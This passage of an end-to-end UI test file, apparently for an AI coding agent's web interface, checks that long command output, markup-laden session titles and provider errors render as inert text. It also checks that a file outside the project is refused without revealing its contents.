  const long = 200000;
  await app.waitFor(
    () =>
      app.execute(
        "return document.querySelector(arguments[0])?.textContent.includes('x'.repeat(arguments[1])) ?? false;",
        [output, long],
      ),
    { timeout: 60000, what: "the command's whole output" },
  );
  const ran = await read(output);
  assert.equal(ran.aLeftOfB, true, "the output reads in the order it was written");
  const page = await app.execute(
    `const pre = document.querySelector(arguments[0]);
     return {
       // The bell, backspaces and form feed stay in the text, where they show as boxes.
       controls: pre.textContent.includes("bell\u0007 back\b\b form\f end"),
       // The long line scrolls inside its block; the page itself stays as wide as the window.
       pageWidth: document.documentElement.scrollWidth,
       windowWidth: innerWidth,
       cardWidth: pre.closest('[data-component="tool-part-wrapper"]').getBoundingClientRect().width,
     };`,
    [output],
  );
  assert.equal(page.controls, true);
  assert.ok(page.pageWidth <= page.windowWidth, JSON.stringify(page));
  assert.ok(page.cardWidth < page.windowWidth, JSON.stringify(page));
  assert.equal(await app.execute("return 6 * 7;"), 42, "the page answers");
  await shot("untrusted-command-output");
});

test("a session title and a provider's error written as markup stay text, and a link out of the project shows nothing of its target", async () => {
  const windowTitle = await app.title();
  const sessionID = (await engine("POST", "/session", {})).id;
  await engine("PATCH", `/session/${sessionID}`, { title: TITLE });
  await openSessionPage(app, project, sessionID);
  await engine("POST", `/session/${sessionID}/message`, {
    model: { providerID: "scripted", modelID: "test" },
    parts: [{ type: "text", text: "Go on" }],
  });
  await app.waitFor(() => present('[data-slot="session-turn-error"]'), {
    timeout: 60000,
    what: "the provider's error on the page",
  });
  const seen = await app.execute(
    `const shown = (slot) => [...document.querySelectorAll('[data-slot="' + slot + '"]')].map((node) => node.textContent);
     return {
       header: shown("session-title-text"),
       error: shown("session-turn-error").join(""),
       brokenImages: [...document.querySelectorAll("img")].filter((image) => image.getAttribute("src") === "x").length,
       contained: window.__contained ?? null,
     };`,
  );
  assert.ok(
    seen.header.some((text) => text.includes(TITLE)),
    JSON.stringify(seen),
  );
  assert.ok(seen.error.includes(PROVIDER_ERROR), JSON.stringify(seen));
  assert.equal(seen.brokenImages, 0, "no markup of either became an element");
  assert.equal(seen.contained, null, "no script ran");
  assert.equal(await app.title(), windowTitle, "the window keeps its title");
  await shot("untrusted-title-error");

  const tab = '#review-panel [data-component="file-tab-body"][data-path="outside.txt"]';
  await click('[data-slot="file-tree-row"][data-path="outside.txt"]');
  await app.waitFor(() => present(`${tab}[data-kind="error"]`), { what: "the linked file's tab to refuse it" });
  const refused = await app.execute(
    "const tab = document.querySelector(arguments[0]); return { text: tab.innerText, code: tab.querySelector('diffs-container')?.shadowRoot?.textContent ?? '' };",
    [tab],
  );
  assert.match(refused.text, /outside the project/);
  assert.ok(!`${refused.text}${refused.code}`.includes("secret-outside-the-project"), JSON.stringify(refused));
});
